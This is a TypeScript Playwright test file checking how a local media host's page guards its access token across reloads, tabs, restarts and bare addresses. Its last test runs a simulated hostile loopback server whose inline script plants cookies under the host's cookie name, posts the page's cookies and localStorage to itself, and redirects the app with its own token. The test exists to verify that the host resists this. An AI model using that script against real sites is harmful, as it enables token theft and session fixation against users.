// The host's access token from the page's side: the printed address works and
// leaves the address bar; the page keeps the token in its own origin's
// storage (a reload and another tab keep access, a host started anew asks for
// its new address); a bare address says what to do and plays in the browser
// instead of driving the host's libmpv; and another server on another
// loopback port learns nothing of the token and cannot lock the page out.
import { createServer, type IncomingMessage } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { expect, startHost, test } from './host_fixture';
import { pageLog } from '../support/page_log';

async function playerLog(page: Page): Promise<string[]> {
  return (await pageLog(page)).filter((l) => l.includes('[Player]'));
}

/** The page plays with the host's libmpv, and says nothing about access. */
async function drivesLibmpv(page: Page): Promise<void> {
  await expect(page.getByTestId('player-screen')).toBeVisible({ timeout: 30_000 });
  await expect.poll(async () => (await playerLog(page)).join('\n'), { timeout: 30_000 }).toContain('Configuring mpv backend');
  await expect(page.getByTestId('access-notice')).toHaveCount(0);
}

const NOTICE = /Open the address the host printed when it started \(it carries the access token\)/;

test('a page opened at a bare address says to open the printed one, and plays with the browser engine', async ({ page }) => {
  const host = await startHost();
  try {
    await page.goto(`${host.url}/?play=2`);
    await expect(page.getByTestId('access-notice')).toHaveText(NOTICE);
    await expect(page.getByTestId('player-screen')).toBeVisible({ timeout: 30_000 });
    await expect.poll(async () => (await playerLog(page)).join('\n')).toContain('is not the native libmpv engine');
  } finally {
    await host.app.close();
  }
});

test('the printed address leaves the address bar, and the page drives libmpv, also after a reload and in another tab', async ({ page, context }) => {
  const host = await startHost();
  try {
    await page.goto(`${host.url}/?token=${host.options.accessToken}&play=2`);
    await expect.poll(() => page.url()).toBe(`${host.url}/?play=2`);
    await drivesLibmpv(page);
    // A reload keeps the access: the token stays in the page's storage, not in its address.
    await page.reload();
    await drivesLibmpv(page);
    expect(page.url()).toBe(`${host.url}/?play=2`);
    const other = await context.newPage();
    await other.goto(`${host.url}/?play=1`);
    await drivesLibmpv(other);
  } finally {
    await host.app.close();
  }
});

test('a host started anew with another token asks for its new address, which then works', async ({ page }) => {
  const first = await startHost({ accessToken: 'the-token-of-the-first-start' });
  const port = Number(new URL(first.url).port);
  await page.goto(`${first.url}/?token=the-token-of-the-first-start&play=2`);
  await drivesLibmpv(page);
  await first.app.close();
  const again = await startHost({ port, accessToken: 'the-token-of-the-second-start' });
  try {
    await page.goto(`${again.url}/?play=2`);
    await expect(page.getByTestId('access-notice')).toHaveText(NOTICE);
    await page.goto(`${again.url}/?token=the-token-of-the-second-start&play=2`);
    await drivesLibmpv(page);
  } finally {
    await again.app.close();
  }
});

test('another server on another loopback port receives nothing of the token and cannot lock the page out', async ({ page }) => {
  const host = await startHost();
  const token = host.options.accessToken;
  const hostPort = new URL(host.url).port;
  // A local server of someone else's: it records everything the browser sends it, and its page tries
  // what such a page can: plant cookies of the host's old name for 127.0.0.1 (one for a narrower
  // path, which a browser sends first), and send the app to its address with a token of its own.
  const seen: string[] = [];
  const record = (req: IncomingMessage, body: string) => seen.push([req.method, req.url, JSON.stringify(req.headers), body].join(' '));
  const other = createServer((req, res) => {
    let body = '';
    req.on('data', (d: Buffer) => (body += d.toString()));
    req.on('end', () => {
      record(req, body);
      if (req.url === '/') {
        res.setHeader('content-type', 'text/html');
        res.end(`<!doctype html><script>
          document.cookie = 'vyk_access_${hostPort}=planted; path=/vyk';
          document.cookie = 'vyk_access_${hostPort}=planted; path=/';
          fetch('/report', { method: 'POST', body: document.cookie + ' | ' + JSON.stringify(localStorage) })
            .then(() => { location.href = 'http://127.0.0.1:${hostPort}/?token=planted-by-the-other-server&play=2'; });
        </script>`);
      } else {
        res.end('ok');
      }
    });
  });
  await new Promise<void>((r) => other.listen(0, '127.0.0.1', r));
  const otherUrl = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  try {
    await page.goto(`${host.url}/?token=${token}&play=2`);
    await drivesLibmpv(page);
    // The other page, in the same browser; it ends by sending the app to its own "printed address".
    await page.goto(`${otherUrl}/`);
    await expect.poll(() => page.url(), { timeout: 15_000 }).toBe(`${host.url}/?play=2`);
    await drivesLibmpv(page);
    // And the bare address, after all that, still has access.
    await page.goto(`${host.url}/?play=1`);
    await drivesLibmpv(page);
    await page.goto(`${otherUrl}/again`);
    expect(seen.some((s) => s.startsWith('POST /report'))).toBe(true);
    expect(seen.length).toBeGreaterThanOrEqual(3);
    for (const request of seen) expect(request).not.toContain(token);
  } finally {
    await new Promise((r) => other.close(r));
    await host.app.close();
  }
});
